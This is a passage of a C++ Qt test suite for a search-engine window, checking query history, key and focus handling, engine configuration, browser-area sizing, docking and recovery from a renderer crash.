        QVERIFY(zqtest::WaitFor(
            [&] { return !Child<QProgressBar>(F.get(), "pbLoading")->isVisible(); }));
        QCOMPARE(Server.Requests(), QStringList());
    }

    // While the user types, the entries that begin with the text (letter case aside) are
    // offered as a list to pick from, and never written into the box: Enter searches what
    // was typed, Enter on an entry picked in the list searches that entry. Once.
    void historyIsOfferedNotWritten_data() {
        QTest::addColumn<QString>("Typed");
        QTest::addColumn<QStringList>("Offered");
        QTest::addColumn<int>("Downs"); // entries of the list moved through before Enter
        QTest::addColumn<QString>("Searched");
        const QStringList Foo{"foobar", "food"};
        QTest::newRow("typed") << "foo" << Foo << 0 << "foo";
        QTest::newRow("letter case") << "FOO" << Foo << 0 << "FOO";
        QTest::newRow("first offered") << "FOO" << Foo << 1 << "foobar";
        QTest::newRow("second offered") << "fo" << Foo << 2 << "food";
        QTest::newRow("nothing to offer") << "bar" << QStringList() << 0 << "bar";
    }
    void historyIsOfferedNotWritten() {
        QFETCH(QString, Typed);
        QFETCH(QStringList, Offered);
        QFETCH(int, Downs);
        QFETCH(QString, Searched);
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, true);
        QComboBox* Box = Query(F.get());
        Box->addItems({"foobar", "food", "other"});
        Box->setCurrentIndex(-1);
        Box->setFocus();
        TypeKeys(Box, Typed);
        QCOMPARE(Box->currentText(), Typed);
        QCOMPARE(Box->lineEdit()->selectedText(), QString());
        QAbstractItemView* List = Box->completer()->popup();
        QStringList Shown;
        if (List->isVisible())
            for (int Row = 0; Row < List->model()->rowCount(); ++Row)
                Shown << List->model()->index(Row, 0).data().toString();
        QCOMPARE(Shown, Offered);
        for (int I = 0; I < Downs; ++I)
            PressKey(Box, Qt::Key_Down);
        PressKey(Box, Qt::Key_Return);
        QVERIFY(Opener.WaitForCalls(1));
        zqtest::WaitFor([] { return false; }, 300);
        QCOMPARE(Opened(Opener), QStringList{"http://example.invalid/?q=" + Searched});
        QVERIFY(!List->isVisible());
        QCOMPARE(Box->currentText(), Searched);
    }

    // Filling and selecting from code runs no search; the user's picks do (above).
    void codeRunsNoSearch() {
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines(
            {{"One", "http://example.invalid/1?%s"}, {"Two", "http://example.invalid/2?%s"}});
        WindowPtr F = NewWindow(true, true);
        Query(F.get())->setEditText(QStringLiteral("text"));
        Query(F.get())->addItem(QStringLiteral("old"));
        Query(F.get())->setCurrentIndex(0);
        Engines(F.get())->setCurrentIndex(1);
        F->SetSearchComboBox();
        F->hide();
        F->show(); // shown again: the engine box is filled again
        QCOMPARE(Engines(F.get())->currentText(), QStringLiteral("Two"));
        zqtest::WaitFor([] { return false; }, 300);
        QVERIFY(Opener.Calls().empty());
    }

    // Typing an earlier query and leaving the box is no pick from the list: no search.
    void leavingTheQueryBoxRunsNoSearch() {
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, true);
        QComboBox* Box = Query(F.get());
        Box->addItem(QStringLiteral("first"));
        Box->addItem(QStringLiteral("second"));
        Box->setCurrentIndex(-1);
        Box->setFocus();
        QTest::keyClicks(Box, "second");
        Engines(F.get())->setFocus();
        zqtest::WaitFor([] { return false; }, 300);
        QCOMPARE(Opened(Opener), QStringList());
        QCOMPARE(QApplication::focusWidget(), Engines(F.get()));
        QCOMPARE(Box->currentText(), QStringLiteral("second"));
    }

    // The window is not the active form: the query is selected, the focus stays where it is.
    void focusOnlyWhenActive() {
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, true);
        QWidget Other;
        auto* Edit = new QLineEdit(&Other);
        Other.show();
        Other.activateWindow();
        Edit->setFocus();
        QVERIFY(zqtest::WaitFor([&] { return QApplication::focusWidget() == Edit; }));
        Query(F.get())->setEditText(QStringLiteral("elsewhere"));
        QTest::mouseClick(Child(F.get(), "btnSearch"), Qt::LeftButton);
        QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("elsewhere"));
        QCOMPARE(QApplication::focusWidget(), Edit);
        QVERIFY(Opener.WaitForCalls(1));
    }

    void keys() {
        zqtest::RecordingOpener Opener;
        Settings S;
        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
        WindowPtr F = NewWindow(true, true);
        Query(F.get())->setEditText(QStringLiteral("from the engine box"));
        // Enter anywhere in the window runs the search; Esc does nothing here.
        Engines(F.get())->setFocus();
        QTest::keyClick(Engines(F.get()), Qt::Key_Escape);
        QTest::keyClick(Engines(F.get()), Qt::Key_Return);
        QVERIFY(Opener.WaitForCalls(1));
        QCOMPARE(Opened(Opener), QStringList{"http://example.invalid/?q=from+the+engine+box"});
        QCOMPARE(QApplication::focusWidget(), Query(F.get()));
    }

    // The edit actions act on the query box whichever control has the focus; Select All
    // only with the focus in the query box.
    void editActions() {
        Settings S;
        WindowPtr F = NewWindow(true, true);
        QComboBox* Box = Query(F.get());
        QLineEdit* Edit = Box->lineEdit();
        Box->setFocus();
        QTest::keyClicks(Box, "hello");
        QComboBox* Elsewhere = Engines(F.get());
        Elsewhere->setFocus();
        Edit->selectAll(); // as a search leaves it (Qt drops a selection when the focus goes)
        QApplication::clipboard()->clear();
        QTest::keyClick(Elsewhere, Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QApplication::clipboard()->text(), QStringLiteral("hello"));
        QTest::keyClick(Elsewhere, Qt::Key_X, Qt::ControlModifier);
        QCOMPARE(Edit->text(), QString());
        QTest::keyClick(Elsewhere, Qt::Key_V, Qt::ControlModifier);
        QTest::keyClick(Elsewhere, Qt::Key_V, Qt::ControlModifier);
        QCOMPARE(Edit->text(), QStringLiteral("hellohello"));
        QTest::keyClick(Elsewhere, Qt::Key_Z, Qt::ControlModifier);
        QCOMPARE(Edit->text(), QStringLiteral("hello"));
        QCOMPARE(QApplication::focusWidget(), Elsewhere);

        Edit->deselect();
        Action(F.get(), "EditSelectAll2")->trigger();
        QVERIFY(!Edit->hasSelectedText());
        Box->setFocus();
        Edit->deselect();
        Action(F.get(), "EditSelectAll2")->trigger();
        QCOMPARE(Edit->selectedText(), QStringLiteral("hello"));
    }

    // ---- Configuring

    // OK applies the check box and reloads the engine box, keeping a selected engine other
    // than the first by name; Cancel changes nothing.
    void customize() {
        Settings S;
        S.SetEngines({{"One", "http://a.invalid/?%s"},
                      {"Two", "http://b.invalid/?%s"},
                      {"Three", "http://c.invalid/?%s"}});
        WindowPtr F = NewWindow();
        QComboBox* Box = Engines(F.get());
        Box->setCurrentIndex(1);
        Customize(F.get(), [](TSearchEngineForm* D) {
            QVERIFY(D->chkbxUseSameWindow->isChecked());
            QVERIFY(D->chkbxUseSameWindow->isEnabled());
            D->lstvwSearchEngines->setCurrentItem(D->lstvwSearchEngines->topLevelItem(1));
            D->btnDelete->click(); // the selected engine goes
            D->chkbxUseSameWindow->setChecked(false);
            D->btnOk->click();
        });
        QCOMPARE(Items(Box), QStringList({"One", "Three"}));
        QCOMPARE(Box->currentIndex(), 0);
        QVERIFY(!F->FUseSameWindow);
        QVERIFY(!F->FWebBrowserShowing);
        QCOMPARE(Child(F.get(), "pnlTop")->height(), 48);
        QCOMPARE(F->ClientHeight(), 48);

        Box->setCurrentIndex(1); // "Three", moved to the top in the dialog, stays selected
        Customize(F.get(), [](TSearchEngineForm* D) {
            QVERIFY(!D->chkbxUseSameWindow->isChecked());
            MoveRow(D, 1, 0);
            D->chkbxUseSameWindow->setChecked(true);
            D->btnOk->click();
        });
        QCOMPARE(Items(Box), QStringList({"Three", "One"}));
        QCOMPARE(Box->currentText(), QStringLiteral("Three"));
        QVERIFY(F->FUseSameWindow && F->FWebBrowserShowing);
        QCOMPARE(Child(F.get(), "pnlTop")->height(), 70);
        QCOMPARE(F->ClientHeight(), 370);

        // The first engine selected: whatever is first afterwards is selected.
        Customize(F.get(), [](TSearchEngineForm* D) {
            MoveRow(D, 0, 1);
            D->btnOk->click();
        });
        QCOMPARE(Items(Box), QStringList({"One", "Three"}));
        QCOMPARE(Box->currentText(), QStringLiteral("One"));

        Customize(F.get(), [](TSearchEngineForm* D) {
            D->lstvwSearchEngines->clear();
            D->chkbxUseSameWindow->setChecked(false);
            D->btnCancel->click();
        });
        QCOMPARE(Items(Box), QStringList({"One", "Three"}));
        QVERIFY(F->FUseSameWindow && F->FWebBrowserShowing);
    }

    void customizeWithoutBrowser() {
        Settings S;
        WindowPtr F = NewWindow(true, true);
        Customize(F.get(), [](TSearchEngineForm* D) {
            QVERIFY(!D->chkbxUseSameWindow->isChecked());
            QVERIFY(!D->chkbxUseSameWindow->isEnabled());
            D->chkbxUseSameWindow->setChecked(true);
            D->btnOk->click();
        });
        QVERIFY(!F->FUseSameWindow);
        QCOMPARE(Child(F.get(), "pnlTop")->height(), 48);
        QCOMPARE(Engines(F.get())->count(), 8); // the defaults, now stored
    }

    // The engine box is filled from the settings file each time the window is shown: the
    // selection is kept by name unless it was the first engine.
    void engineBoxRefilledWhenShown_data() {
        QTest::addColumn<int>("Selected");
        QTest::addColumn<QStringList>("After");
        QTest::addColumn<QString>("Expected");
        QTest::newRow("other kept by name") << 2 << QStringList{"C", "A", "B"} << "C";
        QTest::newRow("first not kept") << 0 << QStringList{"B", "A", "C"} << "B";
        QTest::newRow("selected gone") << 1 << QStringList{"A", "C"} << "A";
        QTest::newRow("letter case aside") << 1 << QStringList{"A", "b"} << "b";
    }
    void engineBoxRefilledWhenShown() {
        QFETCH(int, Selected);
        QFETCH(QStringList, After);
        QFETCH(QString, Expected);
        Settings S;
        S.SetEngines({{"A", "http://a.invalid/?%s"},
                      {"B", "http://b.invalid/?%s"},
                      {"C", "http://c.invalid/?%s"}});
        WindowPtr F = NewWindow();
        Engines(F.get())->setCurrentIndex(Selected);
        F->hide();
        S.File().EraseSection(CIniSearchEngines());
        for (const QString& Name : After)
            S.File().WriteString(CIniSearchEngines(), FromWide(Name), "http://x.invalid/?%s");
        F->show();
        QCOMPARE(Items(Engines(F.get())), After);
        QCOMPARE(Engines(F.get())->currentText(), Expected);
        QCOMPARE(Engines(F.get())->currentIndex(), After.indexOf(Expected));
    }

    // ---- The browser area

    void withoutBrowser() {
        Settings S;
        WindowPtr F = NewWindow(true, true);
        QVERIFY(!F->FWebBrowser);
        QVERIFY(!F->FUseSameWindow);
        QVERIFY(!F->FWebBrowserShowing);
        QCOMPARE(Child(F.get(), "pnlTop")->height(), 48);
        QCOMPARE(F->ClientHeight(), 70);
        for (const char* Name : {"btnUpDown", "btnRefresh", "btnBack", "btnForward"})
            QVERIFY2(Child(F.get(), Name)->isHidden(), Name);
        F->SetWebBrowserShowing(true);
        F->SetUseSameWindow(true);
        F->SetWebBrowserShowing(true);
        QCOMPARE(Child(F.get(), "pnlTop")->height(), 48);
        for (const char* Name : {"btnUpDown", "btnRefresh", "btnBack", "btnForward"})
            QVERIFY2(Child(F.get(), Name)->isHidden(), Name);
    }

    void heights() {
        Settings S;
        WindowPtr F = NewWindow();
        QWidget* Browser = F->FWebBrowser->Widget();
        auto* UpDown = Child<QToolButton>(F.get(), "btnUpDown");
        QCOMPARE(F->ClientHeight(), 370);
        QCOMPARE(Child(F.get(), "pnlTop")->height(), 70);
        QVERIFY(UpDown->isVisible());
        QCOMPARE(Browser->geometry(), QRect(0, 70, F->width(), 300));

        UpDown->click(); // hidden: only the strip remains
        QCOMPARE(F->ClientHeight(), 70);
        QVERIFY(Browser->isHidden());
        UpDown->click();
        QCOMPARE(F->ClientHeight(), 370);
        QVERIFY(Browser->isVisible());

        // The height the user gives the floating window is kept for the next showing.
        F->resize(F->width(), 450);
        UpDown->click();
        UpDown->click();
        QCOMPARE(F->ClientHeight(), 450);

        // A browser made 0 high gets its 300 back.
        F->resize(F->width(), 70);
        QCOMPARE(Browser->height(), 0);
        UpDown->click();
        UpDown->click();
        QCOMPARE(F->ClientHeight(), 370);

        // Docked, the size belongs to the dock site.
        QWidget Site;
        F->SetDockedSite(&Site);
        UpDown->click();
        QVERIFY(Browser->isHidden());
        QCOMPARE(F->ClientHeight(), 370);
        UpDown->click();
        QCOMPARE(F->ClientHeight(), 370);
        F->resize(F->width(), 200); // the site resizes it; nothing is remembered
        F->SetDockedSite(nullptr);
        F->SetWebBrowserShowing(true);
        QCOMPARE(F->ClientHeight(), 370);
    }

    // A drag between docked and floating opens the page shown before it again; a drag that
    // ends as it began opens nothing; with the area hidden the next btnUpDown opens it, once.
    void dockingReopensThePage() {
        Settings S;
        S.SetEngines({{"Loop", Server.Url("/page?q=%s")}});
        WindowPtr F = NewWindow();
        TypeAndEnter(F.get(), "docked");
        const QString Page = QStringLiteral("/page?q=docked");
        QVERIFY(Shows(F.get(), Page));
        const auto Served = [&] { return Server.Requests().count(Page); };
        // Gives a navigation that should not happen the time to reach the server.
        const auto StillServed = [&](qsizetype Count) {
            zqtest::WaitFor([] { return false; }, 300);
            return Served() == Count;
        };
        const auto Drag = [&](QWidget* Target) {
            TDragDockObject* Object = nullptr;
            F->DoStartDock(Object);
            F->SetDockedSite(Target);
            F->DoEndDock(Target, 0, 0);
        };
        QWidget Site, OtherSite;

        Drag(&Site); // docked
        QVERIFY(zqtest::WaitFor([&] { return Served() == 2; }));
        QCOMPARE(F->FDockState, dsDocked);
        Drag(&OtherSite); // from one site to another: nothing
        QVERIFY(StillServed(2));
        F->resize(F->width(), 250);
        Drag(nullptr); // floating again, with its height for the browser area
        QVERIFY(zqtest::WaitFor([&] { return Served() == 3; }));
        QCOMPARE(F->ClientHeight(), 370);
        QCOMPARE(F->FDockState, dsUndocked);
        Drag(nullptr); // floating to floating: nothing
        QVERIFY(StillServed(3));

        auto* UpDown = Child<QToolButton>(F.get(), "btnUpDown");
        UpDown->click(); // hidden, then docked: nothing yet
        Drag(&Site);
        QVERIFY(StillServed(3));
        UpDown->click();
        QVERIFY(zqtest::WaitFor([&] { return Served() == 4; }));
        UpDown->click();
        UpDown->click();
        QVERIFY(StillServed(4));
    }

    // The page a drag opens again is one the window would open itself: a web page, not one the
    // browser was sent to by other means (a data: page here, whose image shows each opening).
    void dockingReopensOnlyWebPages() {
        Settings S;
        S.SetEngines({{"Loop", Server.Url("/page?q=%s")}});
        WindowPtr F = NewWindow();
        TypeAndEnter(F.get(), "docked");
        QVERIFY(Shows(F.get(), "/page?q=docked"));
        F->FWebBrowser->Navigate("data:text/html,<img src='" + Server.Url("/loaded") + "'>");
        const auto Loaded = [&] { return Server.Requests().count("/loaded"); };
        QVERIFY(zqtest::WaitFor([&] { return Loaded() == 1; }));
        QWidget Site;
        TDragDockObject* Object = nullptr;
        F->DoStartDock(Object);
        F->SetDockedSite(&Site);
        F->DoEndDock(&Site, 0, 0);
        QCOMPARE(F->FDockState, dsDocked);
        zqtest::WaitFor([] { return false; }, 500);
        QCOMPARE(Loaded(), 1);
    }

    // The renderer dying takes only the page with it; the next search works.
    void crashedRendererIsSurvived() {
        Settings S;
        S.SetEngines({{"Loop", Server.Url("/s?q=%s")}});
        WindowPtr F = NewWindow();
        TypeAndEnter(F.get(), "before");
        QVERIFY(Shows(F.get(), "/s?q=before"));
        QVERIFY(zqtest::KillRenderer(F->FWebBrowser->Widget()));
        TypeAndEnter(F.get(), "after");
        QVERIFY(Shows(F.get(), "/s?q=after"));
    }
};

ZQ_TEST(TstZenquilForm)
#include "tst_zenquilform.moc"
